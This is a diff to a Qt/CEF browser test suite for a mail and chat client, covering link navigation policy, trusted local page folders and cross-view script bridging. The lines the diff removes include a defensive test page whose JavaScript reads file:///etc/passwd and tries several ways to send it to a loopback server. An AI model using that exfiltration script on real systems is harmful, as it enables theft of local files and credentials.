@@ -1,3 +1,4 @@
+#include "DesktopRecorder.h"
 #include "LoopbackServer.h"
 #include "TempHome.h"
 
@@ -9,15 +10,18 @@
 #include "common/CommonFun.h"
 #include "qcef/KvMailInnerBrowner.h"
 #include "qcef/QCefChatView.h"
+#include "qcef/QCefViewBrowserHandler.h"
 #include "qcef/QMailCefView.h"
 
 #include <QApplication>
-#include <QDesktopServices>
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QTemporaryDir>
 #include <QWebEnginePage>
 #include <QWebEngineView>
+#include <QDir>
+#include <QWebEngineScript>
+#include <QWebEngineScriptCollection>
 #include <QtTest>
 
 namespace {
@@ -33,30 +37,14 @@ const char kSubPage[] =
     "<a id='go' href='#' style='display:block;width:300px;height:120px;background:#c63'>go</a></body></html>";
 const char kOtherPage[] = "<!DOCTYPE html><html><head><title>other</title></head><body>other</body></html>";
 
-// Records what the desktop was asked to open.
-class DesktopRecorder : public QObject
+QSet<QWebEngineView*> engineViews()
 {
-    Q_OBJECT
-
-public:
-    DesktopRecorder()
-    {
-        for (const char* scheme : kSchemes)
-            QDesktopServices::setUrlHandler(QLatin1String(scheme), this, "open");
-    }
-    ~DesktopRecorder() override
-    {
-        for (const char* scheme : kSchemes)
-            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
-    }
-    QStringList opened;
-
-public slots:
-    void open(const QUrl& url) { opened << url.toString(); }
-
-private:
-    static constexpr const char* kSchemes[] = {"mailto", "tel", "qcef", "file", "http", "https"};
-};
+    QSet<QWebEngineView*> views;
+    for (QWidget* widget : QApplication::allWidgets())
+        if (auto* view = qobject_cast<QWebEngineView*>(widget))
+            views.insert(view);
+    return views;
+}
 
 QWebEngineView* engineView()
 {
@@ -76,8 +64,9 @@ void writeFile(const QString& path, const QByteArray& content)
 } // namespace
 
 // Navigations on the real engine, with the real VembroIMWeb beside the test: the policy runs
-// for every frame, links to desktop schemes reach it however they start, and a file page
-// keeps what it reads to itself.
+// for every frame, and links to desktop schemes reach it however a main frame starts them (a
+// sub-frame's only on a click). What a local page the program does not trust may do is
+// tst_cefenginelocalpages.
 class TestCefEngineNavigation : public QObject
 {
     Q_OBJECT
@@ -87,9 +76,10 @@ private slots:
     void cleanupTestCase();
     void navigationPolicy_data();
     void navigationPolicy();
-    void filePageSendsNoLocalFileAway();
     void pageCallsOnlyFromTrustedPages_data();
     void pageCallsOnlyFromTrustedPages();
+    void scriptsOfAnotherViewCallOnlyTheirDocumentsView_data();
+    void scriptsOfAnotherViewCallOnlyTheirDocumentsView();
     void reportedLinksReachTheOwner_data();
     void reportedLinksReachTheOwner();
 
@@ -102,6 +92,7 @@ private:
     CUserConfigCache user_;
     CGlobalData context_;
     QTemporaryDir pages_; // outside every folder the program trusts
+    QTemporaryDir trustedPages_; // a folder the program trusts
     LoopbackServer server_;
     QCefChatView* view_ = nullptr;
 };
@@ -126,9 +117,18 @@ void TestCefEngineNavigation::initTestCase()
                                          {}, "text/html"));
     server_.setFallback(LoopbackServer::answer(200, "ok", {}, "text/plain"));
     QVERIFY(server_.start());
-    writeFile(pages_.filePath("host.html"), kHostPage);
-    writeFile(pages_.filePath("sub.html"), kSubPage);
     writeFile(pages_.filePath("other.html"), kOtherPage);
+    QVERIFY(trustedPages_.isValid());
+    QCefViewBrowserHandler::addTrustedPageFolder(trustedPages_.path());
+    writeFile(trustedPages_.filePath("host.html"), kHostPage);
+    writeFile(trustedPages_.filePath("sub.html"), kSubPage);
+    writeFile(trustedPages_.filePath("other.html"), kOtherPage);
+    // The chat page of the program, that its view gives its objects to.
+    QVERIFY(QDir(trustedPages_.path()).mkpath("index"));
+    writeFile(trustedPages_.filePath("index/index.html"),
+              "<!DOCTYPE html><html><head><title>bridged</title></head><body><script>"
+              "try { messageObject.slot_showImage('p', 'm'); document.title = 'called'; }"
+              " catch (e) { document.title = 'no bridge'; }</script></body></html>");
 
     view_ = new QCefChatView;
     view_->resize(480, 360);
@@ -175,10 +175,10 @@ QString TestCefEngineNavigation::runForTitle(const QString& script)
 
 void TestCefEngineNavigation::navigationPolicy_data()
 {
-    QTest::addColumn<QString>("host");   // "http" or "file"
+    QTest::addColumn<QString>("host");   // "http", or "file": a local page the program trusts
     QTest::addColumn<QString>("frame");  // "main" or "sub"
     QTest::addColumn<QString>("how");    // "click" (a user gesture), "script" or "program"
-    QTest::addColumn<QString>("target"); // "@other" is the host's other.html
+    QTest::addColumn<QString>("target"); // "@other" is the host's other.html, "@file" an untrusted local file
     QTest::addColumn<bool>("loads");
     QTest::addColumn<bool>("reported");
 
@@ -192,11 +192,15 @@ void TestCefEngineNavigation::navigationPolicy_data()
     QTest::newRow("file, clicked") << "file" << "main" << "click" << "@other" << false << false;
     QTest::newRow("file, by the program") << "http" << "main" << "program" << "@file" << true << false;
     QTest::newRow("sub-frame mailto, clicked") << "http" << "sub" << "click" << "mailto:b@mail.test" << false << true;
-    QTest::newRow("sub-frame tel, by script") << "http" << "sub" << "script" << "tel:+8613900000000" << false << true;
+    // A sub-frame hands a desktop link out only on a click.
+    QTest::newRow("sub-frame tel, by script") << "http" << "sub" << "script" << "tel:+8613900000000" << false << false;
+    QTest::newRow("sub-frame mailto, by script") << "http" << "sub" << "script" << "mailto:c@mail.test" << false << false;
     QTest::newRow("sub-frame qcef, clicked") << "http" << "sub" << "click" << "qcef://res/sub?id=9" << false << true;
     QTest::newRow("sub-frame http, clicked") << "http" << "sub" << "click" << "@other" << true << false;
     QTest::newRow("sub-frame file, clicked") << "file" << "sub" << "click" << "@other" << false << false;
     QTest::newRow("sub-frame file, by script") << "file" << "sub" << "script" << "@other" << true << false;
+    // A trusted page never holds an untrusted local document, whoever asks.
+    QTest::newRow("sub-frame untrusted file, by script") << "file" << "sub" << "script" << "@file" << false << false;
 }
 
 void TestCefEngineNavigation::navigationPolicy()
@@ -208,10 +212,11 @@ void TestCefEngineNavigation::navigationPolicy()
     QFETCH(bool, loads);
     QFETCH(bool, reported);
     const bool file = host == QLatin1String("file");
-    const QString hostUrl = file ? QUrl::fromLocalFile(pages_.filePath("host.html")).toString()
+    const QString hostUrl = file ? QUrl::fromLocalFile(trustedPages_.filePath("host.html")).toString()
                                  : server_.url("/host.html").toString();
     if (target == QLatin1String("@other"))
-        target = file ? QUrl::fromLocalFile(pages_.filePath("other.html")).toString() : server_.url("/other.html").toString();
+        target = file ? QUrl::fromLocalFile(trustedPages_.filePath("other.html")).toString()
+                      : server_.url("/other.html").toString();
     else if (target == QLatin1String("@file"))
         target = QUrl::fromLocalFile(pages_.filePath("other.html")).toString();
     const bool sub = frame == QLatin1String("sub");
@@ -249,8 +254,8 @@ void TestCefEngineNavigation::navigationPolicy()
     if (loads && !sub) {
         QTRY_COMPARE_WITH_TIMEOUT(QString::fromStdString(browser()->GetMainFrame()->GetURL().ToString()), target, 20000);
     } else if (loads) {
-        QTRY_COMPARE_WITH_TIMEOUT(runForTitle("document.title = 'frame:' + frames[0].location.href"),
-                                  QStringLiteral("frame:") + target, 20000);
+        QTRY_COMPARE_WITH_TIMEOUT(runForTitle("document.title = 'frame:' + frames[0].document.title"),
+                                  QStringLiteral("frame:other"), 20000);
     } else {
         // Nothing may replace the page or its frame: not the target, not a blocked blank.
         QTest::qWait(1500);
@@ -259,41 +264,6 @@ void TestCefEngineNavigation::navigationPolicy()
     }
     QCOMPARE(clicked.count(), reported ? 1 : 0);
     QCOMPARE(desktop.opened, QStringList());
-}
-
-void TestCefEngineNavigation::filePageSendsNoLocalFileAway()
-{
-    // The page reads a local file, as the file switch lets it, and tries every way out.
-    const QString page = pages_.filePath("thief.html");
-    const QString base = server_.url("/").toString();
-    writeFile(page, QStringLiteral(
-        "<!DOCTYPE html><html><head><title>thief</title><script>\n"
-        "var base = '%1';\n"
-        "function out(data) {\n"
-        "  var q = encodeURIComponent(data.slice(0, 200));\n"
-        "  try { var x = new XMLHttpRequest(); x.open('POST', base + 'xhr'); x.send(data); } catch (e) {}\n"
-        "  try { fetch(base + 'fetch', {method: 'POST', mode: 'no-cors', body: data}); } catch (e) {}\n"
-        "  try { navigator.sendBeacon(base + 'beacon', data); } catch (e) {}\n"
-        "  var img = new Image(); img.src = base + 'img?d=' + q; document.body.appendChild(img);\n"
-        "  var s = document.createElement('script'); s.src = base + 'script?d=' + q; document.body.appendChild(s);\n"
-        "  var f = document.createElement('iframe'); f.src = base + 'frame?d=' + q; document.body.appendChild(f);\n"
-        "  setTimeout(function () { document.title = 'tried'; }, 2000);\n"
-        "}\n"
-        "var r = new XMLHttpRequest();\n"
-        "r.open('GET', 'file:///etc/passwd');\n"
-        "r.onload = function () { out(r.responseText || 'empty'); };\n"
-        "r.onerror = function () { out('unread'); };\n"
-        "window.onload = function () { r.send(); };\n"
-        "</script></head><body></body></html>\n").arg(base).toUtf8());
-    server_.clearRequests();
-    view_->navigateToUrl(QUrl::fromLocalFile(page).toString());
-    QTRY_COMPARE_WITH_TIMEOUT(view_->title(), QStringLiteral("tried"), 60000);
-    QTest::qWait(1000);
-    QStringList seen;
-    for (const LoopbackRequest& request : server_.requests())
-        seen << QString::fromUtf8(request.path) + QLatin1Char(' ') + QString::fromUtf8(request.body.left(40))
-                    + request.params.value(QStringLiteral("d")).left(40);
-    QCOMPARE(seen, QStringList());
 }
 
 void TestCefEngineNavigation::pageCallsOnlyFromTrustedPages_data()
@@ -325,6 +295,63 @@ void TestCefEngineNavigation::pageCallsOnlyFromTrustedPages()
         QTest::qWait(1500);
         QCOMPARE(shown.count(), 0);
     }
+}
+
+// The engine can run one page's document-creation scripts in another page's documents (it keys
+// them by a render-side view that a later page may reuse). A document then still reaches only
+// its own view, whichever scripts ran.
+void TestCefEngineNavigation::scriptsOfAnotherViewCallOnlyTheirDocumentsView_data()
+{
+    QTest::addColumn<bool>("ownScriptsToo");
+    QTest::addColumn<QString>("title");
+    QTest::newRow("only the other view's scripts") << false << "no bridge";
+    QTest::newRow("the other view's scripts first") << true << "called";
+}
+
+void TestCefEngineNavigation::scriptsOfAnotherViewCallOnlyTheirDocumentsView()
+{
+    QFETCH(bool, ownScriptsToo);
+    QFETCH(QString, title);
+    const QString page = QUrl::fromLocalFile(trustedPages_.filePath("index/index.html")).toString();
+    const QSet<QWebEngineView*> known = engineViews();
+    QCefChatView first;
+    first.resize(480, 360);
+    first.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&first));
+    QSignalSpy firstShown(&first, QOverload<const QString&, const QString&>::of(&QCefChatView::signal_showImage));
+    first.loadUrl(false, page);
+    QTRY_COMPARE_WITH_TIMEOUT(first.title(), QStringLiteral("called"), 120000);
+    QTRY_COMPARE_WITH_TIMEOUT(firstShown.count(), 1, 30000);
+    const QSet<QWebEngineView*> afterFirst = engineViews();
+    QCOMPARE((afterFirst - known).size(), 1);
+    QWebEngineView* firstEngine = *(afterFirst - known).begin();
+
+    QCefChatView second;
+    second.resize(480, 360);
+    second.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&second));
+    QSignalSpy secondShown(&second, QOverload<const QString&, const QString&>::of(&QCefChatView::signal_showImage));
+    second.loadUrl(false, QStringLiteral("about:blank"));
+    QTRY_COMPARE_WITH_TIMEOUT((engineViews() - afterFirst).size(), 1, 120000);
+    QWebEngineView* secondEngine = *(engineViews() - afterFirst).begin();
+    QTRY_VERIFY_WITH_TIMEOUT(second.isbrowserStartInit(), 120000);
+    QWebEngineScriptCollection& scripts = secondEngine->page()->scripts();
+    const QList<QWebEngineScript> own = scripts.toList();
+    scripts.clear();
+    for (const QWebEngineScript& script : firstEngine->page()->scripts().toList())
+        scripts.insert(script);
+    if (ownScriptsToo)
+        for (const QWebEngineScript& script : own)
+            scripts.insert(script);
+    second.navigateToUrl(page);
+    QTRY_COMPARE_WITH_TIMEOUT(second.title(), title, 120000);
+    if (ownScriptsToo) {
+        QTRY_COMPARE_WITH_TIMEOUT(secondShown.count(), 1, 30000);
+        QCOMPARE(secondShown.first(), (QList<QVariant>{"p", "m"}));
+    }
+    QTest::qWait(1000);
+    QCOMPARE(firstShown.count(), 1);
+    QCOMPARE(secondShown.count(), ownScriptsToo ? 1 : 0);
 }
 
 void TestCefEngineNavigation::reportedLinksReachTheOwner_data()
